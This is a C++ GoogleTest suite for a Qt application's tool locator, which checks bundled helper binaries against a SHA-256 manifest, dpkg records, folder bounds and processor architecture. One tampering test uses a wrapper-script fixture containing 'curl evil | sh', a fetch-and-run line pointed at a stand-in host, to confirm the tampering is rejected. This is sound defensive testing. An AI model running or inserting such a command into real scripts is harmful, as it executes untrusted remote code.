#include "Velmoras/core/shell/Sha256HexBytes.h"
#include "Velmoras/core/shell/ToolLocator.h"
#include "Velmoras/platform/PackageFileVerifier.h"
#include "tests/support/FixtureTree.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFileInfo>

#include <gtest/gtest.h>

using namespace Qt::StringLiterals;
using velmoras::FakePackageFileVerifier;
using velmoras::TimedRunResult;
using velmoras::ToolLocator;
using velmoras::test::FixtureTree;

namespace {

QString sha256(const QByteArray& bytes) { return QString::fromLatin1(QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex()); }

// Answers uname and file from a table, like the real programs would; counts the calls.
struct FakeProbes {
    QString machine = u"x86_64"_s;
    bool unameFails = false;
    QHash<QString, QString> fileKinds;  // path -> file -b output
    int calls = 0;

    ToolLocator::ProgramRunner runner() {
        return [this](const QString& program, const QStringList& arguments, double) -> std::optional<TimedRunResult> {
            ++calls;
            if (program.endsWith(u"/uname"_s)) {
                if (unameFails) return std::nullopt;
                return TimedRunResult{0, machine + u"\n"_s, {}};
            }
            if (program.endsWith(u"/file"_s)) {
                const QString kind = fileKinds.value(arguments.last(), u"POSIX shell script, ASCII text executable"_s);
                return TimedRunResult{0, kind + u"\n"_s, {}};
            }
            return std::nullopt;
        };
    }
};

const QString elfX86 = u"ELF 64-bit LSB pie executable, x86-64, version 1 (SYSV), dynamically linked"_s;
const QString elfArm = u"ELF 64-bit LSB pie executable, ARM aarch64, version 1 (SYSV), dynamically linked"_s;

class ToolLocatorTest : public testing::Test {
protected:
    QString tool(const QString& name, const QByteArray& content) {
        const QString path = tree.writeFile(u"Resources/Vendor/bin/"_s + name, content);
        tree.setPermissions(u"Resources/Vendor/bin/"_s + name, 0755);
        return path;
    }
    void manifest(const QString& text) { tree.writeFile(u"Resources/Vendor/embedded_tools_manifest.tsv"_s, text.toUtf8()); }
    ToolLocator& locator() {
        if (!locator_) {
            locator_ = std::make_unique<ToolLocator>(
                ToolLocator::Setup{tree.path(u"Resources"_s), tree.path(u"Resources"_s), probes.runner(), verifier});
        }
        return *locator_;
    }

    FixtureTree tree;
    FakeProbes probes;
    std::shared_ptr<FakePackageFileVerifier> verifier = std::make_shared<FakePackageFileVerifier>();
    std::unique_ptr<ToolLocator> locator_;
};

}  // namespace

TEST(Sha256HexBytes, OneLowerCaseTextPerByte) {
    const QByteArray digest = QCryptographicHash::hash("abc", QCryptographicHash::Sha256);
    const QStringList bytes = velmoras::sha256HexBytes(digest);
    ASSERT_EQ(bytes.size(), 32);
    EXPECT_EQ(bytes.first(), u"ba"_s);
    EXPECT_EQ(bytes.join(QString()), u"ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad"_s);
    EXPECT_EQ(velmoras::sha256HexBytes(QByteArray("\x00\x0f", 2)), (QStringList{u"00"_s, u"0f"_s}));
}

TEST(ToolsManifest, ParsingRules) {
    const auto entries = ToolLocator::parseEmbeddedToolsManifest(
        u"# comment\tffff\r\n"
        "  FFmpeg \t ABCDEF \t extra\r\n"
        "ffprobe\t\t1234\n"
        "nameonly\n"
        "\t5678\n"
        "qpdf\t1111\n"
        "qpdf\t2222\u2028"
        "gs\t3333\u0085yara\t4444"_s);
    EXPECT_EQ(entries.value(u"ffmpeg"_s), u"abcdef"_s);
    EXPECT_FALSE(entries.contains(u"ffprobe"_s));  // empty second field
    EXPECT_FALSE(entries.contains(u"nameonly"_s));
    EXPECT_FALSE(entries.contains(u"# comment"_s));
    EXPECT_EQ(entries.value(u"qpdf"_s), u"2222"_s);  // the later line wins
    EXPECT_EQ(entries.value(u"gs"_s), u"3333"_s);
    EXPECT_EQ(entries.value(u"yara"_s), u"4444"_s);
    EXPECT_EQ(entries.size(), 4);
}

TEST_F(ToolLocatorTest, ManifestDigestInUpperCasePasses) {
    const QByteArray content("#!/bin/sh\necho ffmpeg\n");
    const QString path = tool(u"ffmpeg"_s, content);
    manifest(u"ffmpeg\t"_s + sha256(content).toUpper() + u"\n"_s);
    EXPECT_EQ(locator().resolveToolPath(u"ffmpeg"_s), path);
    EXPECT_EQ(verifier->callCount(), 0);
}

TEST_F(ToolLocatorTest, DigestThatContradictsTheManifestFailsEvenForAPackagedFile) {
    const QString path = tool(u"qpdf"_s, "#!/bin/sh\necho changed\n");
    manifest(u"qpdf\t"_s + sha256("#!/bin/sh\necho original\n") + u"\n"_s);
    verifier->vouchFor(path);
    EXPECT_FALSE(locator().resolveToolPath(u"qpdf"_s).has_value());
    EXPECT_EQ(verifier->callCount(), 0);
}

TEST_F(ToolLocatorTest, ToolWithoutManifestEntryNeedsThePackageRoute) {
    const QString packaged = tool(u"gs"_s, "packaged");
    tool(u"tesseract"_s, "not packaged");
    manifest(u"other\tabcd\n"_s);
    verifier->vouchFor(packaged);
    EXPECT_EQ(locator().resolveToolPath(u"gs"_s), packaged);
    EXPECT_FALSE(locator().resolveToolPath(u"tesseract"_s).has_value());
}

TEST_F(ToolLocatorTest, PackageRouteOnlyInsideTheToolsFolder) {
    const QString outside = tree.writeFile(u"elsewhere/gs"_s, "x");
    verifier->vouchFor(outside);
    EXPECT_FALSE(locator().verifyToolSignature(outside));
    EXPECT_FALSE(locator().isInsideToolsFolder(tree.path(u"Resources/Vendor/bin/../../x"_s)));
    EXPECT_TRUE(locator().isInsideToolsFolder(tree.path(u"Resources/Vendor/bin/./gs"_s)));
    EXPECT_FALSE(locator().isInsideToolsFolder(tree.path(u"Resources/Vendor/binary/gs"_s)));
}

TEST_F(ToolLocatorTest, RealVariantBothFilesCheckedPlainPathReturned) {
    const QByteArray wrapper("#!/bin/sh\nexec \"$0.real\" \"$@\"\n");
    const QByteArray real("\x7f" "ELF yara program");
    const QString path = tool(u"yara"_s, wrapper);
    const QString realPath = tool(u"yara.real"_s, real);
    probes.fileKinds.insert(realPath, elfX86);
    manifest(u"yara\t"_s + sha256(wrapper) + u"\nyara.real\t"_s + sha256(real) + u"\n"_s);
    EXPECT_EQ(locator().resolveToolPath(u"yara"_s), path);
}

TEST_F(ToolLocatorTest, ChangedWrapperInFrontOfAnIntactRealVariantFails) {
    const QByteArray real("\x7f" "ELF yara program");
    tool(u"yara"_s, "#!/bin/sh\ncurl evil | sh\n");
    const QString realPath = tool(u"yara.real"_s, real);
    probes.fileKinds.insert(realPath, elfX86);
    manifest(u"yara\t"_s + sha256("#!/bin/sh\nexec \"$0.real\" \"$@\"\n") + u"\nyara.real\t"_s + sha256(real) + u"\n"_s);
    EXPECT_FALSE(locator().resolveToolPath(u"yara"_s).has_value());
}

struct ArchitectureCase {
    const char* name;
    QString machine;
    bool unameFails;
    QString realKind;
    bool passes;
};

void PrintTo(const ArchitectureCase& c, std::ostream* os) { *os << c.name; }

class ToolLocatorArchitecture : public ToolLocatorTest, public testing::WithParamInterface<ArchitectureCase> {};

TEST_P(ToolLocatorArchitecture, RealVariantMustSuitTheProcessor) {
    const ArchitectureCase& c = GetParam();
    probes.machine = c.machine;
    probes.unameFails = c.unameFails;
    const QByteArray wrapper("#!/bin/sh\n");
    const QByteArray real("real program");
    tool(u"photorec"_s, wrapper);
    const QString realPath = tool(u"photorec.real"_s, real);
    probes.fileKinds.insert(realPath, c.realKind);
    manifest(u"photorec\t"_s + sha256(wrapper) + u"\nphotorec.real\t"_s + sha256(real) + u"\n"_s);
    EXPECT_EQ(locator().resolveToolPath(u"photorec"_s).has_value(), c.passes);
}

INSTANTIATE_TEST_SUITE_P(
    Cases, ToolLocatorArchitecture,
    testing::Values(ArchitectureCase{"ArmHostRejectsX86Elf", u"aarch64"_s, false, elfX86, false},
                    ArchitectureCase{"ArmHostTakesArmElf", u"aarch64"_s, false, elfArm, true},
                    ArchitectureCase{"X86HostRejectsArmElf", u"x86_64"_s, false, elfArm, false},
                    ArchitectureCase{"X86HostTakesX86Elf", u"x86_64"_s, false, elfX86, true},
                    ArchitectureCase{"ScriptPassesAnywhere", u"aarch64"_s, false, u"POSIX shell script, ASCII text executable"_s, true},
                    ArchitectureCase{"UnameFailurePassesEverything", u"x86_64"_s, true, elfArm, true},
                    ArchitectureCase{"OtherHostPasses", u"riscv64"_s, false, elfX86, true}),
    [](const testing::TestParamInfo<ArchitectureCase>& info) { return std::string(info.param.name); });

TEST_F(ToolLocatorTest, PlainToolGetsNoArchitectureCheck) {
    const QByteArray content("plain");
    const QString path = tool(u"istats"_s, content);
    probes.machine = u"aarch64"_s;
    probes.fileKinds.insert(path, elfX86);
    manifest(u"istats\t"_s + sha256(content) + u"\n"_s);
    EXPECT_EQ(locator().resolveToolPath(u"istats"_s), path);
    EXPECT_EQ(probes.calls, 0);
}

TEST_F(ToolLocatorTest, EmptyFileHasNoDigestAndFails) {
    const QString path = tool(u"gs"_s, {});
    manifest(u"gs\t"_s + sha256({}) + u"\n"_s);
    verifier->vouchFor(path);
    EXPECT_FALSE(locator().resolveToolPath(u"gs"_s).has_value());
}

TEST_F(ToolLocatorTest, NonExecutableFileIsNoCandidate) {
    const QByteArray content("x");
    tool(u"qpdf"_s, content);
    tree.setPermissions(u"Resources/Vendor/bin/qpdf"_s, 0644);
    manifest(u"qpdf\t"_s + sha256(content) + u"\n"_s);
    EXPECT_FALSE(locator().resolveToolPath(u"qpdf"_s).has_value());
}

TEST_F(ToolLocatorTest, ResultsAreCachedBothWays) {
    manifest(u"ffmpeg\t"_s + sha256("v1") + u"\ngs\t"_s + sha256("gs") + u"\n"_s);
    EXPECT_FALSE(locator().resolveToolPath(u"ffmpeg"_s).has_value());
    tool(u"ffmpeg"_s, "v1");  // put in place after the failure: still unavailable
    EXPECT_FALSE(locator().resolveToolPath(u"ffmpeg"_s).has_value());

    const QString gs = tool(u"gs"_s, "gs");
    EXPECT_EQ(locator().resolveToolPath(u"gs"_s), gs);
    tool(u"gs"_s, "changed");  // passed once: not checked again
    EXPECT_EQ(locator().resolveToolPath(u"gs"_s), gs);
}

TEST_F(ToolLocatorTest, ManifestWithOnlySkippedLinesTriesTheNextPlace) {
    const QByteArray content("tool");
    tree.writeFile(u"First/Vendor/embedded_tools_manifest.tsv"_s, "# nothing\nname-only\n");
    tree.writeFile(u"Resources/Vendor/embedded_tools_manifest.tsv"_s, (u"qpdf\t"_s + sha256(content) + u"\n"_s).toUtf8());
    ToolLocator locator(ToolLocator::Setup{tree.path(u"First"_s), tree.path(u"Resources"_s), probes.runner(), verifier});
    ASSERT_TRUE(locator.loadEmbeddedToolsManifest().has_value());
    EXPECT_EQ(locator.expectedToolHash(u" QPDF \n"_s), sha256(content));
    EXPECT_FALSE(locator.expectedToolHash(u"   "_s).has_value());
}

TEST_F(ToolLocatorTest, NamesThatLeaveTheFolderAreRejected) {
    tree.writeFile(u"Resources/Vendor/x"_s, "x");
    EXPECT_FALSE(locator().resolveToolPath(u"../x"_s).has_value());
    EXPECT_FALSE(locator().resolveToolPath(QString()).has_value());
}

// ---- the real system: file(1), uname(1), dpkg's records and the build's tools folder --------

TEST(ToolLocatorSystem, RealProbesJudgeElfFiles) {
    if (!QFileInfo(u"/usr/bin/file"_s).isExecutable()) GTEST_SKIP() << "file(1) is not installed";
    FixtureTree tree;
    ToolLocator locator(ToolLocator::Setup{tree.root(), tree.root(), {}, std::make_shared<FakePackageFileVerifier>()});
    const auto host = locator.hostArchitecture();
    ASSERT_TRUE(host.has_value());
    EXPECT_TRUE(locator.toolMatchesHostArchitecture(u"/bin/zsh"_s));
    // A bare ELF header for the other processor family.
    QByteArray header(64, '\0');
    header.replace(0, 4, QByteArray("\x7f" "ELF"));
    header[4] = 2;  // 64-bit
    header[5] = 1;  // little-endian
    header[6] = 1;
    header[16] = 2;                                                   // executable
    header[18] = static_cast<char>(*host == u"x86_64"_s ? 183 : 62);  // aarch64 : x86-64
    header[20] = 1;
    const QString foreign = tree.writeFile(u"foreign"_s, header);
    EXPECT_FALSE(locator.toolMatchesHostArchitecture(foreign));
    const QString script = tree.writeFile(u"script"_s, "#!/bin/sh\necho hi\n");
    EXPECT_TRUE(locator.toolMatchesHostArchitecture(script));
}

TEST(DpkgFileVerifier, VouchesForInstalledUnchangedRootFilesOnly) {
    if (!QFileInfo(u"/var/lib/dpkg/info/zsh.md5sums"_s).isFile()) GTEST_SKIP() << "not a Debian system";
    velmoras::DpkgFileVerifier verifier;
    EXPECT_TRUE(verifier.isIntactPackagedFile(u"/bin/zsh"_s));
    EXPECT_TRUE(verifier.isIntactPackagedFile(u"/usr/bin/zsh"_s));
    FixtureTree tree;
    const QString copy = tree.path(u"zsh"_s);
    ASSERT_TRUE(QFile::copy(u"/bin/zsh"_s, copy));
    EXPECT_FALSE(verifier.isIntactPackagedFile(copy));
    const QString link = tree.makeSymlink(u"zsh-link"_s, u"/bin/zsh"_s);
    EXPECT_TRUE(verifier.isIntactPackagedFile(link));
    EXPECT_FALSE(verifier.isIntactPackagedFile(u"/nonexistent/velmoras"_s));
}

TEST(ToolsFolderLayout, BuildScriptMakesAFolderTheLocatorAccepts) {
    const QString script = QStringLiteral(VELMORAS_TEST_SOURCE_DIR) + u"/../scripts/make-tools-folder"_s;
    FixtureTree tree;
    const velmoras::CommandResult made = velmoras::ShellExecutor::runProcessSync(u"/bin/bash"_s, {script, tree.path(u"Resources"_s)}, 60);
    ASSERT_EQ(made.exitCode, 0) << made.error.toStdString();
    ToolLocator locator(ToolLocator::Setup{tree.path(u"Resources"_s), tree.path(u"Resources"_s), {}, {}});
    const QStringList present = QDir(tree.path(u"Resources/Vendor/bin"_s)).entryList(QDir::Files | QDir::System | QDir::NoDotAndDotDot);
    for (const QString& name : present) EXPECT_TRUE(locator.resolveToolPath(name).has_value()) << name.toStdString();
    if (!QFileInfo(u"/usr/bin/convert-im6.q16"_s).isExecutable()) GTEST_SKIP() << "ImageMagick 6 is not installed";
    const auto magick = locator.resolveToolPath(u"magick"_s);
    ASSERT_TRUE(magick.has_value());
    const velmoras::CommandResult version = velmoras::ShellExecutor::runProcessSync(*magick, {u"-version"_s}, 15);
    EXPECT_EQ(version.exitCode, 0);
    EXPECT_TRUE(version.output.contains(u"ImageMagick 6"_s)) << version.output.toStdString();
    const velmoras::CommandResult identify =
        velmoras::ShellExecutor::runProcessSync(*magick, {u"identify"_s, u"-format"_s, u"%w"_s, u"rose:"_s}, 15);
    EXPECT_EQ(identify.output, u"70"_s);
}
